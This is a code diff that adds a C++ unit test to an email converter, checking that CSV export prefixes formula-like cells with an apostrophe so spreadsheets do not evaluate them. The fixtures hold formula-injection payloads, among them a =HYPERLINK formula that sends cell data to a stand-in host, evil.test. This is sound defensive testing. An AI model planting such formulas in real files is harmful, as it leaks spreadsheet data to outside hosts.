@@ -164,6 +164,27 @@ TEST(Converter, ReadableFormats) {
   EXPECT_EQ(emlx.rfind(std::to_string(kHello.size()) + "\n" + kHello + "<?xml", 0), 0u);
 }
 
+// Spreadsheets evaluate a cell that begins like a formula; such cells are
+// written as text.
+TEST(Converter, CsvCellsNeverStartAFormula) {
+  const std::string formulas =
+      "From: @SUM(1+1) <x@a.test>\r\nTo: -2+3\r\n"
+      "Subject: =HYPERLINK(\"http://evil.test/?\"&A1,\"click\")\r\n"
+      "Date: +1\r\nContent-Type: multipart/mixed; boundary=\"m\"\r\n\r\n"
+      "--m\r\nContent-Type: application/pdf\r\nContent-Disposition: attachment; filename=\"=cmd.pdf\"\r\n\r\nx\r\n"
+      "--m--\r\n";
+  const std::string tab = "From: =1\r\nSubject: a=b -c\r\n\r\nx\r\n";
+  TempDir out;
+  ASSERT_EQ(convert("csv", out.path(), {{"=Folder", formulas}, {"=Folder", tab}, {"\tTabbed", tab}}).exit_code, 0);
+  EXPECT_EQ(read_file(out.path() / "Migration_Export" / "=Folder.csv"),
+            "Folder,Date,From,To,Subject,Attachments,Size\r\n"
+            "'=Folder,'+1,'@SUM(1+1) <x@a.test>,'-2+3,\"'=HYPERLINK(\"\"http://evil.test/?\"\"&A1,\"\"click\"\")\","
+            "'=cmd.pdf," + std::to_string(formulas.size()) + "\r\n"
+            "'=Folder,,'=1,,a=b -c,," + std::to_string(tab.size()) + "\r\n");
+  EXPECT_EQ(read_file(out.path() / "Migration_Export" / "_Tabbed.csv"),
+            "Folder,Date,From,To,Subject,Attachments,Size\r\n'\tTabbed,,'=1,,a=b -c,," + std::to_string(tab.size()) + "\r\n");
+}
+
 TEST(Converter, ThunderbirdGetsOneMailboxPerFolder) {
   TempDir local_folders;
   auto r = convert("thunderbird", local_folders.path(), {{"INBOX", kHello}, {"Work/2024", kHtml}, {"INBOX", kHello}});
